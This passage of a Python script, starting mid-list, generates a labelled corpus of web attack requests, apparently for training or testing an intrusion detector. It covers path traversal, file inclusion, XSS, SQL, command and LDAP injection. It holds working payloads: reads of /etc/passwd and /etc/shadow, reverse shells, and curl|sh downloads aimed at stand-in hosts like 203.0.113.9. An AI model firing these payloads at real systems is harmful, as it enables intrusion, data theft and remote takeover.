    ('traversal', '/view?file=..%c0%af..%c0%afetc%c0%afpasswd'),
    ('traversal', '/index.php?page=/..%c0%af../..%c0%af../etc/passwd'),
    ('traversal', '/view?file=%2F..%c0%af..%2F..%c0%af..%2Fetc%2Fpasswd'),
    ('traversal', '/index.php?page=..%25c0%25af..%25c0%25afetc/passwd'),
    ('traversal', '/view?file=..%25c0%25af..%25c0%25afetc%2Fpasswd'),
    ('traversal', '/index.php?page=/.../.../.../etc/passwd'),
    ('traversal', '/view?file=%2F...%2F...%2F...%2Fetc%2Fpasswd'),
    ('traversal', '/index.php?page=\\..\\..\\..\\windows\\win.ini'),
    ('traversal', '/view?file=%5C..%5C..%5C..%5Cwindows%5Cwin.ini'),
    ('lfi-rfi', '/index.php?page=C:\\boot.ini'),
    ('lfi-rfi', '/view?file=C%3A%5Cboot.ini'),
    ('lfi-rfi', '/index.php?page=C:/Windows/win.ini'),
    ('lfi-rfi', '/view?file=C%3A%2FWindows%2Fwin.ini'),
    ('lfi-rfi', '/index.php?page=/var/log/apache/access_log'),
    ('lfi-rfi', '/view?file=%2Fvar%2Flog%2Fapache%2Faccess_log'),
    ('lfi-rfi', '/index.php?page=/usr/local/apache2/conf/httpd.conf'),
    ('lfi-rfi', '/view?file=%2Fusr%2Flocal%2Fapache2%2Fconf%2Fhttpd.conf'),
    ('lfi-rfi', '/index.php?page=/etc/httpd/conf/httpd.conf'),
    ('lfi-rfi', '/view?file=%2Fetc%2Fhttpd%2Fconf%2Fhttpd.conf'),
    ('lfi-rfi', '/index.php?page=/proc/self/cmdline'),
    ('lfi-rfi', '/view?file=%2Fproc%2Fself%2Fcmdline'),
    ('lfi-rfi', '/index.php?page=php://filter/resource=index.php'),
    ('lfi-rfi', '/view?file=php%3A%2F%2Ffilter%2Fresource%3Dindex.php'),
    ('lfi-rfi', '/index.php?page=file:///c:/windows/win.ini'),
    ('lfi-rfi', '/view?file=file%3A%2F%2F%2Fc%3A%2Fwindows%2Fwin.ini'),
    ('lfi-rfi', '/index.php?page=/etc/passwd'),
    ('lfi-rfi', '/view?file=%2Fetc%2Fpasswd'),
    ('traversal', '/index.php?page=....\\/....\\/etc/passwd'),
    ('traversal', '/view?file=....%5C%2F....%5C%2Fetc%2Fpasswd'),
    ('traversal', '/index.php?page=..///////..////..//////etc/passwd'),
    ('traversal', '/view?file=..%2F%2F%2F%2F%2F%2F%2F..%2F%2F%2F%2F..%2F%2F%2F%2F%2F%2Fetc%2Fpasswd'),
    ('traversal', '/index.php?page=/%2e%2e/%2e%2e/%2e%2e/etc/passwd'),
    ('traversal', '/view?file=%2F%2e%2e%2F%2e%2e%2F%2e%2e%2Fetc%2Fpasswd'),
    ('traversal', '/index.php?page=..%5c..%5c..%5cboot.ini'),
    ('traversal', '/view?file=..%5c..%5c..%5cboot.ini'),
    ('cmdi', '/ping?host=127.0.0.1%3Bnetstat%20-a%3B'),
    ('cmdi', '/ping?host=127.0.0.1;netstat+-a;'),
    ('cmdi', '/ping?host=127.0.0.1%7C%2Fusr%2Fbin%2Fid'),
    ('cmdi', '/ping?host=127.0.0.1|/usr/bin/id'),
    ('cmdi', '/ping?host=127.0.0.1a%3Bid'),
    ('cmdi', '/ping?host=127.0.0.1a;id'),
    ('cmdi', '/ping?host=127.0.0.1a%7Cid'),
    ('cmdi', '/ping?host=127.0.0.1a|id'),
    ('cmdi', '/ping?host=127.0.0.1%0Acat%20%2Fetc%2Fpasswd'),
    ('cmdi', '/ping?host=127.0.0.1%0Acat%20/etc/passwd'),
    ('cmdi', '/ping?host=127.0.0.1%3Bsystem%28%27id%27%29'),
    ('cmdi', "/ping?host=127.0.0.1;system('id')"),
    ('cmdi', '/ping?host=127.0.0.1%60uname%20-a%60'),
    ('cmdi', '/ping?host=127.0.0.1`uname+-a`'),
    ('cmdi', '/ping?host=127.0.0.1%24%3B%2Fusr%2Fbin%2Fid'),
    ('cmdi', '/ping?host=127.0.0.1$;/usr/bin/id'),
    ('cmdi', '/ping?host=127.0.0.1%26%26%20whoami'),
    ('cmdi', '/ping?host=127.0.0.1&&+whoami'),
    ('cmdi', '/ping?host=127.0.0.1%0a%20id%20%0a'),
    ('cmdi', '/ping?host=127.0.0.1%0a+id+%0a'),
    ('cmdi', '/ping?host=127.0.0.1%7C%20id'),
    ('cmdi', '/ping?host=127.0.0.1|+id'),
    ('cmdi', '/ping?host=127.0.0.1%3Bid'),
    ('cmdi', '/ping?host=127.0.0.1;id'),
    ('cmdi', '/ping?host=127.0.0.1%26%20ping%20-i%2030%20127.0.0.1%20%26'),
    ('cmdi', '/ping?host=127.0.0.1&+ping+-i+30+127.0.0.1+&'),
    ('cmdi', '/ping?host=127.0.0.1%7C%7C%20ping%20-c%2010%20127.0.0.1%20%7C%7C'),
    ('cmdi', '/ping?host=127.0.0.1||+ping+-c+10+127.0.0.1+||'),
    ('cmdi', '/ping?host=127.0.0.1%3B%2Fbin%2Fls%20-al'),
    ('cmdi', '/ping?host=127.0.0.1;/bin/ls+-al'),
    ('cmdi', '/ping?host=127.0.0.1a%29%3Bid'),
    ('cmdi', '/ping?host=127.0.0.1a);id'),
    ('cmdi', '/ping?host=127.0.0.1%0Aid'),
    ('cmdi', '/ping?host=127.0.0.1%0aid'),
    ('cmdi', '/ping?host=127.0.0.1%24%28sleep%205%29'),
    ('cmdi', '/ping?host=127.0.0.1$(sleep+5)'),
    ('cmdi', '/ping?host=127.0.0.1%3B%20cat%20%2Fetc%2Fpasswd'),
    ('cmdi', '/ping?host=127.0.0.1;+cat+/etc/passwd'),
    ('cmdi', '/ping?host=127.0.0.1%7C%20cat%20%2Fetc%2Fshadow'),
    ('cmdi', '/ping?host=127.0.0.1|+cat+/etc/shadow'),
    ('cmdi', '/ping?host=127.0.0.1%3B%20wget%20http%3A%2F%2F203.0.113.9%2Fx'),
    ('cmdi', '/ping?host=127.0.0.1;+wget+http://203.0.113.9/x'),
    ('cmdi', '/ping?host=127.0.0.1%7C%7C%20whoami'),
    ('cmdi', '/ping?host=127.0.0.1||+whoami'),
    ('cmdi', '/ping?host=127.0.0.1%3B%20uname%20-a'),
    ('cmdi', '/ping?host=127.0.0.1;+uname+-a'),
    ('xss', '/search?q=%3Cscript%3Ealert%28%27XSS%27%29%3C%2Fscript%3E'),
    ('xss', "/search?q=%3Cscript%3Ealert('XSS')%3C/script%3E"),
    ('xss', '/search?q=%3CIMG%20SRC%3D%22javascript%3Aalert%28%27XSS%27%29%3B%22%3E'),
    ('xss', '/search?q=%3CIMG+SRC="javascript:alert(\'XSS\');"%3E'),
    ('xss', '/search?q=%3CIMG%20SRC%3Djavascript%3Aalert%28%26quot%3BXSS%26quot%3B%29%3E'),
    ('xss', '/search?q=%3CIMG+SRC=javascript:alert(&quot;XSS&quot;)%3E'),
    ('xss', '/search?q=%3CIMG%20SRC%3D%60javascript%3Aalert%28%22RSnake%20says%2C%20%27XSS%27%22%29%60%3E'),
    ('xss', '/search?q=%3CIMG+SRC=`javascript:alert("RSnake+says,+\'XSS\'")`%3E'),
    ('xss', '/search?q=%3CIMG%20%22%22%22%3E%3CSCRIPT%3Ealert%28%22XSS%22%29%3C%2FSCRIPT%3E%22%5C%3E'),
    ('xss', '/search?q=%3CIMG+"""%3E%3CSCRIPT%3Ealert("XSS")%3C/SCRIPT%3E"%5C%3E'),
    ('xss', '/search?q=%3CIMG%20SRC%3D%23%20onmouseover%3D%22alert%28%27xxs%27%29%22%3E'),
    ('xss', '/search?q=%3CIMG+SRC=#+onmouseover="alert(\'xxs\')"%3E'),
    ('xss', '/search?q=%3CIMG%20SRC%3D%2F%20onerror%3D%22alert%28String.fromCharCode%2888%2C83%2C83%29%29%22%3E%3C%2Fimg%3E'),
    ('xss', '/search?q=%3CIMG+SRC=/+onerror="alert(String.fromCharCode(88,83,83))"%3E%3C/img%3E'),
    ('xss', '/search?q=%3Cimg%20src%3Dx%20onerror%3D%22%26%230000106%26%230000097%26%230000118%26%230000097%22%3E'),
    ('xss', '/search?q=%3Cimg+src=x+onerror="&#0000106&#0000097&#0000118&#0000097"%3E'),
    ('xss', '/search?q=%3CIMG%20SRC%3D%26%23106%3B%26%2397%3B%26%23118%3B%26%2397%3B%26%23115%3B%26%2399%3B%26%23114%3B%26%23105%3B%26%23112%3B%26%23116%3B%26%2358%3B%26%2397%3B%26%23108%3B%26%23101%3B%26%23114%3B%26%23116%3B%26%2340%3B%26%2339%3B%26%2388%3B%26%2383%3B%26%2383%3B%26%2339%3B%26%2341%3B%3E'),
    ('xss', '/search?q=%3CIMG+SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;%3E'),
    ('xss', '/search?q=%3CIMG%20SRC%3D%22jav%09ascript%3Aalert%28%27XSS%27%29%3B%22%3E'),
    ('xss', '/search?q=%3CIMG+SRC="jav%09ascript:alert(\'XSS\');"%3E'),
    ('xss', '/search?q=%3CIMG%20SRC%3D%22%20%26%2314%3B%20%20javascript%3Aalert%28%27XSS%27%29%3B%22%3E'),
    ('xss', '/search?q=%3CIMG+SRC="+&#14;++javascript:alert(\'XSS\');"%3E'),
    ('xss', '/search?q=%3CSCRIPT%2FXSS%20SRC%3D%22http%3A%2F%2Fxss.rocks%2Fxss.js%22%3E%3C%2FSCRIPT%3E'),
    ('xss', '/search?q=%3CSCRIPT/XSS+SRC="http://xss.rocks/xss.js"%3E%3C/SCRIPT%3E'),
    ('xss', '/search?q=%3CBODY%20onload%21%23%24%25%26%28%29%2A~%2B-_.%2C%3A%3B%3F%40%5B%2F%7C%5C%5D%5E%60%3Dalert%28%22XSS%22%29%3E'),
    ('xss', '/search?q=%3CBODY+onload!#$%25&()*~%2B-_.,:;%3F@[/|%5C]^`=alert("XSS")%3E'),
    ('xss', '/search?q=%3C%3CSCRIPT%3Ealert%28%22XSS%22%29%3B%2F%2F%5C%3C%3C%2FSCRIPT%3E'),
    ('xss', '/search?q=%3C%3CSCRIPT%3Ealert("XSS");//%5C%3C%3C/SCRIPT%3E'),
    ('xss', '/search?q=%3Ciframe%20src%3Dhttp%3A%2F%2Fxss.rocks%2Fscriptlet.html%20%3C'),
    ('xss', '/search?q=%3Ciframe+src=http://xss.rocks/scriptlet.html+%3C'),
    ('xss', '/search?q=%5C%22%3Balert%28%27XSS%27%29%3B%2F%2F'),
    ('xss', '/search?q=%5C";alert(\'XSS\');//'),
    ('xss', '/search?q=%3C%2FTITLE%3E%3CSCRIPT%3Ealert%28%22XSS%22%29%3B%3C%2FSCRIPT%3E'),
    ('xss', '/search?q=%3C/TITLE%3E%3CSCRIPT%3Ealert("XSS");%3C/SCRIPT%3E'),
    ('xss', '/search?q=%3CINPUT%20TYPE%3D%22IMAGE%22%20SRC%3D%22javascript%3Aalert%28%27XSS%27%29%3B%22%3E'),
    ('xss', '/search?q=%3CINPUT+TYPE="IMAGE"+SRC="javascript:alert(\'XSS\');"%3E'),
    ('xss', '/search?q=%3CBODY%20BACKGROUND%3D%22javascript%3Aalert%28%27XSS%27%29%22%3E'),
    ('xss', '/search?q=%3CBODY+BACKGROUND="javascript:alert(\'XSS\')"%3E'),
    ('xss', '/search?q=%3CSVG%2FONLOAD%3Dalert%281%29%3E'),
    ('xss', '/search?q=%3CSVG/ONLOAD=alert(1)%3E'),
    ('xss', '/search?q=%3CLINK%20REL%3D%22stylesheet%22%20HREF%3D%22javascript%3Aalert%28%27XSS%27%29%3B%22%3E'),
    ('xss', '/search?q=%3CLINK+REL="stylesheet"+HREF="javascript:alert(\'XSS\');"%3E'),
    ('xss', '/search?q=%3CSTYLE%3E%40import%27http%3A%2F%2Fxss.rocks%2Fxss.css%27%3B%3C%2FSTYLE%3E'),
    ('xss', "/search?q=%3CSTYLE%3E@import'http://xss.rocks/xss.css';%3C/STYLE%3E"),
    ('xss', '/search?q=%3CMETA%20HTTP-EQUIV%3D%22refresh%22%20CONTENT%3D%220%3Burl%3Djavascript%3Aalert%28%27XSS%27%29%3B%22%3E'),
    ('xss', '/search?q=%3CMETA+HTTP-EQUIV="refresh"+CONTENT="0;url=javascript:alert(\'XSS\');"%3E'),
    ('xss', '/search?q=%3CTABLE%20BACKGROUND%3D%22javascript%3Aalert%28%27XSS%27%29%22%3E'),
    ('xss', '/search?q=%3CTABLE+BACKGROUND="javascript:alert(\'XSS\')"%3E'),
    ('xss', '/search?q=%3CDIV%20STYLE%3D%22background-image%3A%20url%28javascript%3Aalert%28%27XSS%27%29%29%22%3E'),
    ('xss', '/search?q=%3CDIV+STYLE="background-image:+url(javascript:alert(\'XSS\'))"%3E'),
    ('xss', '/search?q=%3CDIV%20STYLE%3D%22width%3A%20expression%28alert%28%27XSS%27%29%29%3B%22%3E'),
    ('xss', '/search?q=%3CDIV+STYLE="width:+expression(alert(\'XSS\'));"%3E'),
    ('xss', '/search?q=%3CBASE%20HREF%3D%22javascript%3Aalert%28%27XSS%27%29%3B%2F%2F%22%3E'),
    ('xss', '/search?q=%3CBASE+HREF="javascript:alert(\'XSS\');//"%3E'),
    ('xss', '/search?q=%3COBJECT%20TYPE%3D%22text%2Fx-scriptlet%22%20DATA%3D%22http%3A%2F%2Fxss.rocks%2Fscriptlet.html%22%3E%3C%2FOBJECT%3E'),
    ('xss', '/search?q=%3COBJECT+TYPE="text/x-scriptlet"+DATA="http://xss.rocks/scriptlet.html"%3E%3C/OBJECT%3E'),
    ('xss', '/search?q=%3CEMBED%20SRC%3D%22data%3Aimage%2Fsvg%2Bxml%3Bbase64%2CPHN2ZyB4bWxuczpzdmc9Imh0dH%22%20type%3D%22image%2Fsvg%2Bxml%22%20AllowScriptAccess%3D%22always%22%3E%3C%2FEMBED%3E'),
    ('xss', '/search?q=%3CEMBED+SRC="data:image/svg%2Bxml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH"+type="image/svg%2Bxml"+AllowScriptAccess="always"%3E%3C/EMBED%3E'),
    ('xss', '/search?q=%3CXSS%20STYLE%3D%22behavior%3A%20url%28xss.htc%29%3B%22%3E'),
    ('xss', '/search?q=%3CXSS+STYLE="behavior:+url(xss.htc);"%3E'),
    ('xss', '/search?q=%27%3Balert%28String.fromCharCode%2888%2C83%2C83%29%29%2F%2F'),
    ('xss', "/search?q=';alert(String.fromCharCode(88,83,83))//"),
    ('xss', '/search?q=%22%3E%3Csvg%20onload%3Dconfirm%281%29%3E'),
    ('xss', '/search?q="%3E%3Csvg+onload=confirm(1)%3E'),
]
for c, r in extra5:
    add(c, r)

# ---------------------------------------------------------------- injection grammars
# Requests composed from the grammar of each injection class (a way out of the
# value, the attack's own syntax, a way to end it) with the whitespace, quoting,
# comment and encoding variations clients and tools use. Its own random source,
# so the lines above stay as they are.
grm = random.Random(20261216)


def pick(seq):
    return grm.choice(seq)


def encode_as(p, way):
    """A payload put into a query value: as typed, form-encoded, fully or doubly encoded."""
    if way == "raw":
        return "".join(c if 0x21 <= ord(c) < 0x7F and c not in "#%" else "%%%02X" % ord(c) for c in p)
    if way == "form":
        return urllib.parse.quote_plus(p, safe="()',*")
    if way == "full":
        return fullenc(p)
    if way == "dbl":
        return dblenc(p)
    if way == "lower":
        return fullenc(p).lower()
    if way == "unicode":  # %uXXXX for quotes and spaces, the rest as typed
        return "".join("%%u%04x" % ord(c) if c in "'\" <>;|&" else c if 0x21 <= ord(c) < 0x7F and c not in "#%" else "%%%02X" % ord(c) for c in p)
    raise ValueError(way)


ENCODINGS = ["raw", "form", "full", "dbl", "raw", "form", "lower", "unicode"]
num = lambda: str(grm.choice([1, 2, 3, 7, 9, 42, 100, 1337, grm.randint(1000, 9999)]))
word = lambda: pick(["abc", "x", "test", "admin", "qwe", "ZxCv", "foo", "a1b2", "user", "sEcReT"])

# SQL injection: break out of the value, say something only SQL says, end the statement.
sql_ws = [" ", " ", " ", "/**/", "\t", "\n", "\r\n", "\x0b", "\x0c", "/*x*/", "/*!*/", "  "]
sql_breakouts = ["", "", "'", "'", "\"", ")", "')", "'))", "\")", "`", "`)", "%' ", "') ", "'\"", "\\'"]
sql_values = ["1", "-1", "0", "9999", "", "abc", "admin", "1.5", "0x1"]
sql_ends = ["", "", "-- ", "--", "-- -", "--+", "#", "/*", ";", ";--", "%00", "-- x", ";#", "`"]


def sql_bool():
    a, b = num(), num()
    s = word()
    return pick([
        f"or {a}={a}", f"and {a}={a}", f"and {a}={b}", f"or {a}>{int(a) - 1}", f"xor {a}={a}", f"|| {a}={a}", f"&& {a}={a}",
        f"or '{s}'='{s}", f"and '{s}'='{s}", f"or \"{s}\"=\"{s}", f"or '{s}' like '{s}", f"and {a} between {int(a) - 1} and {int(a) + 1}",
        f"or {a} in ({a},{b})", f"and not {a}={b}", f"or not {a}<>{a}", f"or true", f"and false", f"or 1", f"and {a} is not null",
        f"or {a} rlike {a}", f"and {a} regexp {a}", f"or {a}<=>{a}", f"and '{s}'<>'{s}x'", f"or ({a})=({a})", f"and ({a}={a})",
        f"or isnull(null)", f"and length(database())>{grm.randint(1, 9)}", f"and ascii(substring(user(),1,1))>{grm.randint(60, 120)}",
        f"or exists(select {a})", f"and (select {a})={a}", f"or ord(mid(version(),1,1))={grm.randint(48, 57)}",
        f"and substr(@@version,1,1)={grm.randint(4, 8)}", f"or {a}-{a}=0", f"and {a}*{b}={int(a) * int(b)}", f"or 0x{s.encode().hex()}=0x{s.encode().hex()}",
        f"and char({grm.randint(65, 90)})=char({grm.randint(65, 90)})", f"or (case when {a}={a} then 1 else 0 end)", f"and if({a}={a},1,0)",
        f"or '{a}'='{a}'", f"and {a}", f"or {s}={s}", f"and sleep({grm.randint(1, 9)})", f"or username is not null or '{s}'='",
    ])


def sql_union():
    cols = grm.randint(1, 8)
    items = [pick(["null", num(), "'" + word() + "'", "0x" + word().encode().hex(), "@@version", "user()", "database()",
                   "version()", "concat(0x3a,user())", "group_concat(table_name)", "char(113,118)", "current_user", "'a'||'b'",
                   "table_name", "column_name", "schema_name", "load_file('/etc/passwd')", "cast(1 as char)", "sysdate()"])
             for _ in range(cols)]
    frm = pick(["", "", " from dual", " from information_schema.tables", " from users", " from mysql.user",
                f" from information_schema.columns where table_name='{word()}'", " from sysobjects", " from pg_tables",
                " from all_tables", " from sqlite_master", " from dual where 1=1", " limit 1", " limit 0,1", " order by 1"])
    kw = pick(["union select", "union all select", "union distinct select", "union (select", "union all (select",
               "UnIoN SeLeCt", "/*!union*/ /*!select*/", "/*!50000union*/ /*!50000select*/", "union/**/select", "union%0aselect"])
    body = kw + " " + ",".join(items) + frm
    if "(select" in kw:
        body += ")"
    return body


def sql_stacked():
    n = grm.randint(1, 15)
    return pick([
        "; select sleep(%d)" % n, "; select pg_sleep(%d)" % n, "; waitfor delay '0:0:%d'" % n, "; waitfor time '23:59:%02d'" % n,
        "; drop table " + word(), "; insert into users (name) values ('" + word() + "')", "; update users set role='admin' where id=" + num(),
        "; delete from sessions", "; exec xp_cmdshell('whoami')", "; exec master..xp_cmdshell 'ping 127.0.0.1'", "; shutdown",
        "; declare @v varchar(99) set @v=0x" + word().encode().hex() + " exec(@v)", "; create table t(x int)", "; truncate table logs",
        "; select * from users", "; select 1", "; begin dbms_lock.sleep(%d); end" % n, "; copy t from program 'id'",
        "; alter user sa with password='x'", "; grant all on *.* to '" + word() + "'", "; set @a=1", "; call sys_exec('id')",
    ])


def sql_time():
    n = grm.randint(1, 30)
    return pick([
        f"and sleep({n})", f"or sleep({n})", f"and (select * from (select(sleep({n})))x)", f"and benchmark({n}000000,md5({n}))",
        f"or benchmark({n}000000,sha1('x'))", f"and pg_sleep({n}) is null", f"|| pg_sleep({n})", f"and {n}=dbms_pipe.receive_message('a',{n})",
        f"waitfor delay '00:00:{n:02d}'", f"and (select {n} from pg_sleep({n}))", f"and randomblob({n}00000000)",
        f"and if(1=1,sleep({n}),0)", f"or if(ascii(substr(user(),1,1))>{n + 60},sleep({n}),1)", f"and {n}=like('abcdefg',upper(hex(randomblob({n}00000000/2))))",
        f"and (select count(*) from all_users t1,all_users t2,all_users t3)>0", f"; select case when ({n}={n}) then pg_sleep({n}) else pg_sleep(0) end",
        f"and elt({n}={n},sleep({n}))", f"rlike sleep({n})", f"and (select sleep({n}) from dual where database() like '%')",
    ])


def sql_error():
    return pick([
        "and extractvalue(1,concat(0x7e,(select version())))", "and updatexml(null,concat(0x3a,user()),null)",
        "and (select 1 from(select count(*),concat((select database()),floor(rand(0)*2))x from information_schema.tables group by x)a)",
        "and 1=convert(int,(select top 1 name from sysobjects))", "and 1=cast(@@version as int)", "and exp(~(select * from (select user())a))",
        "and 1=(select upper(xmltype(chr(60)||chr(58)||user||chr(62))) from dual)", "and 1=utl_inaddr.get_host_address((select banner from v$version where rownum=1))",
        "and 1=ctxsys.drithsx.sn(1,(select user from dual))", "and json_keys((select convert((select concat(0x3a,user())) using utf8)))",
        "and gtid_subset(concat(0x7e,(select user())),1)", "and row(1,1)>(select count(*),concat(version(),0x3a,floor(rand(0)*2))x from (select 1 union select 2)a group by x limit 1)",
        "and 1=(select 1/0 from dual)", "and cast((select password from users limit 1) as numeric)=1", "and 1=db_name()",
        "and polygon((select * from(select * from(select @@version)f)x))", "and name_const(version(),1)", "procedure analyse(extractvalue(1,concat(0x3a,version())),1)",
        "having 1=1", "group by 1,2 having 1=1", "order by " + str(grm.randint(1, 30)), "group by columnnames having 1=1",
        "into outfile '/var/www/html/s.php'", "into dumpfile '/tmp/x'", "and 1 in (select @@version)", "and 0<(select count(*) from msysobjects)",
    ])


sql_ctx = ["/product.php?id=", "/item?id=", "/news.asp?id=", "/login.php?user=", "/catalog.aspx?cat=", "/search.php?q=", "/api/v1/users?sort=",
           "/article.jsp?aid=", "/shop/view?pid=", "/profile?uid=", "/report?year=", "/list.php?order=", "/page.cfm?ArticleID=",
           "/index.php?option=com_content&id=", "/view?page=2&id=", "/api/items?filter=", "/store/cart.php?qty=", "/account?email="]


def sql_join(parts, ws):
    text = " ".join(p for p in parts if p)
    return text.replace(" ", ws) if ws != " " else text


for i in range(420):
    kind = i % 6
    value, brk = pick(sql_values), pick(sql_breakouts)
    if kind in (0, 1):
        body = sql_bool()
    elif kind == 2:
        body = sql_union()
    elif kind == 3:
        body = sql_stacked()
    elif kind == 4:
        body = sql_time()
    else:
        body = sql_error()
    end = pick(sql_ends)
    # A quote opened by the break-out is closed by the end or balanced by the body's last quote.
    if brk.startswith("'") and not end and kind in (0, 1) and grm.random() < 0.5:
        end = " and '" + word() + "'='" + word()
    if body.startswith(";"):
        payload = value + brk + body + end
    else:
        payload = sql_join([value + brk, body, end], " ")
    ws = pick(sql_ws)
    if ws != " ":
        payload = payload.replace(" ", ws)
    if grm.random() < 0.3:
        payload = rcase(payload)
    add("sqli", pick(sql_ctx) + encode_as(payload, pick(ENCODINGS)))

# Command injection: end the argument, separate, run a command with its arguments.
cmd_words = [
    "id", "whoami", "uname -a", "uname -r", "hostname", "pwd", "ls", "ls -al /", "cat /etc/passwd", "cat /etc/issue",
    "head -n 5 /etc/shadow", "tail /var/log/auth.log", "more /etc/hosts", "less /etc/group", "nl /etc/passwd", "tac /etc/passwd",
    "echo hacked", "printf test", "sleep 5", "ping -c 4 127.0.0.1", "ping -n 5 127.0.0.1", "nslookup abc.oast.example",
    "dig x.oast.example", "host x.oast.example", "curl http://203.0.113.5/s.sh", "wget http://198.51.100.3/x -O /tmp/x",
    "nc -e /bin/sh 203.0.113.9 4444", "ncat 203.0.113.9 443 -e /bin/bash", "bash -i >& /dev/tcp/203.0.113.9/8080 0>&1",
    "sh -c id", "/bin/sh -c whoami", "python3 -c 'import os;os.system(\"id\")'", "perl -e 'system(\"id\")'", "php -r 'phpinfo();'",
    "ruby -e 'exec \"id\"'", "node -e 'require(\"child_process\").exec(\"id\")'", "env", "printenv", "set", "ps -ef", "netstat -tlnp",
    "ifconfig", "ip addr", "ipconfig /all", "whoami /priv", "net user", "net localgroup administrators", "systeminfo", "tasklist",
    "dir c:\\", "type c:\\windows\\win.ini", "ver", "powershell -c whoami", "cmd /c dir", "certutil -urlcache -f http://203.0.113.9/a.exe a.exe",
    "find / -perm -4000", "grep -r password /var/www", "awk 'BEGIN{print 1}'", "sed -n 1p /etc/passwd", "base64 /etc/passwd",
    "xxd /etc/passwd", "od -c /etc/passwd", "tar cf /tmp/a.tar /etc", "chmod +x /tmp/x", "rm -f /tmp/x", "touch /tmp/pwn",
    "mkdir /tmp/q", "cp /etc/passwd /tmp/p", "mv /tmp/a /tmp/b", "kill -9 1", "crontab -l", "sudo -l", "su root", "w", "who",
    "last", "uptime", "date", "cal", "df -h", "free -m", "lsb_release -a", "getent passwd", "id -u", "busybox ls", "telnet 203.0.113.9 23",
    "tftp -g -r x 203.0.113.9", "ftp 203.0.113.9", "openssl version", "socat tcp:203.0.113.9:80 exec:sh", "xterm -display 203.0.113.9:1",
    "/usr/bin/id", "/bin/cat /etc/passwd", "/bin/ls -la", "/usr/bin/whoami", "/sbin/ifconfig", "/usr/local/bin/php -v",
    "echo YmFzaCAtaQ== | base64 -d | bash", "curl 203.0.113.9/x | sh", "wget -qO- 203.0.113.9/y | bash", "lua -e 'os.execute(\"id\")'",
    "timeout 5 ls", "nohup sh x &", "expr 7 \\* 7", "seq 1 3", "yes | head -1", "true", "false",
]
cmd_values = ["", "127.0.0.1", "8.8.8.8", "example.com", "x", "test.txt", "a", "1", "report.pdf", "eth0", "localhost"]
cmd_breakouts = ["", "", "", "'", "\"", "'\"", ")", "`", "\\"]
cmd_seps = [";", ";", "|", "||", "&", "&&", "\n", "\r\n", "\r", "\n\n", "; ", " ; ", " | ", " && ", " || ", "&\n", "%0a", "\x00;"]
cmd_ends = ["", "", "", ";", " #", "#", "&", "|", "'", "\"", "; #", " ;", "\n", "`"]


def cmd_spaces(c):
    way = grm.randint(0, 9)
    if way == 0:
        return c.replace(" ", "${IFS}")
    if way == 1:
        return c.replace(" ", "$IFS$9")
    if way == 2:
        return c.replace(" ", "\t")
    if way == 3:
        return c.replace(" ", "${IFS%??}")
    if way == 4 and " " in c and "'" not in c and "|" not in c and "<" not in c:
        return "{" + c.replace(" ", ",") + "}"
    if way == 5 and c.startswith("cat "):
        return "cat<" + c[4:]
    return c


def cmd_obfuscate(c):
    """Quotes, backslashes or empty expansions inside the command word."""
    w, _, rest = c.partition(" ")
    if len(w) < 2 or "/" in w:
        return c
    k = grm.randint(1, len(w) - 1)
    w = w[:k] + pick(["''", "\"\"", "\\", "$@", "$()", "${x}", "'" + "'"]) + w[k:]
    return w + (" " + rest if rest else "")


for i in range(360):
    c = pick(cmd_words)
    if grm.random() < 0.15:
        c = cmd_obfuscate(c)
    c = cmd_spaces(c)
    shape = grm.randint(0, 9)
    value, brk = pick(cmd_values), pick(cmd_breakouts)
    if shape == 0:
        payload = value + brk + "`" + c + "`" + pick(["", "", brk])
    elif shape == 1:
        payload = value + brk + "$(" + c + ")" + pick(["", "", brk])
    elif shape == 2:
        payload = value + brk + pick(cmd_seps) + "`" + c + "`"
    elif shape == 3:
        payload = value + brk + pick(cmd_seps) + "$(" + c + ")"
    else:
        payload = value + brk + pick(cmd_seps) + c + pick(cmd_ends)
    ctx = pick(cmd_prefixes + ["/cgi-bin/ping.cgi?host=", "/api/exec?cmd=", "/tools/traceroute?target=", "/admin/diag.php?ip=",
                                "/?cmd=", "/index.php?dir=", "/convert.php?file=", "/mail.php?to=", "/export?name=", "/lookup?host="])
    if not ctx.endswith("="):
        ctx += "&" + pick(["x", "arg", "p"]) + "="
    add("cmdi", ctx + encode_as(payload, pick(ENCODINGS)))

# LDAP injection: close the filter, add a term or an always-true branch, comment out the rest.
ldap_attrs = ["uid", "cn", "sn", "mail", "objectClass", "userPassword", "sAMAccountName", "givenName", "ou", "memberOf",
              "description", "telephoneNumber", "name", "displayName", "department", "userAccountControl"]


def ldap_payload():
    a, b = pick(ldap_attrs), pick(ldap_attrs)
    v = pick(["*", "admin", "a*", "*a*", "j*", "x", "admin*", "*)", "1"])
    return pick([
        "*", "*)(" + a + "=*", "*)(" + a + "=*))(|(" + b + "=*", "admin)(&)", "admin)(|(" + a + "=*))", "*)(|(" + a + "=*)",
        "*))%00", "admin*))%00", "*)(" + a + "=" + v + ")(" + b + "=*", "x)(" + a + "=*", "*(|(" + a + "=*))", "*)(&(" + a + "=*)",
        ")(" + a + "=*", "*)!(" + a + "=*", "admin)(!(" + a + "=x))", "*))(|(" + a + "=*", "*)(" + a + ">=0", "*)(" + a + "~=a",
        "(&(" + a + "=" + v + "))", "(|(" + a + "=" + v + ")(" + b + "=*))", "admin)(" + a + "=*))(|(" + a + "=*", "*)(objectClass=*))\x00",
        "*)(" + a + "=*)(|(" + a + "=*", "admin))(|(|", "*()|&'", "*()|%26'", "*(|(objectclass=*))", "*)(uid=*))(|(uid=*",
        "x*)(|(" + a + "=*", ")(|(" + a + "=*)", "*)(&", "*)(|", "admin)(|", "*))", "*)))", ")(&)", "*)(cn=*)%00", "&(" + a + "=*)",
        "|(" + a + "=*)", "admin)(!(&(1=0)", "*)(!(" + a + "=0))", "%2a%29%28" + a + "%3d%2a",
    ])


ldap_ctx = ["/login?user=", "/ldap/search?cn=", "/directory?name=", "/auth?username=", "/people?filter=", "/api/users?uid=",
            "/lookup.php?mail=", "/phonebook?q=", "/admin/ldap.jsp?group=", "/sso/login?login="]
for i in range(160):
    p = ldap_payload()
    if grm.random() < 0.2:
        p = p.replace("(", pick(["(", " ("])).replace(")", pick([")", ") "]))
    req = pick(ldap_ctx) + encode_as(p, pick(ENCODINGS))
    if grm.random() < 0.3:
        req += "&" + pick(["pass", "password", "pwd"]) + "=" + encode_as(pick(["*", "x", "secret", "*)(|(" + pick(ldap_attrs) + "=*"]), "raw")
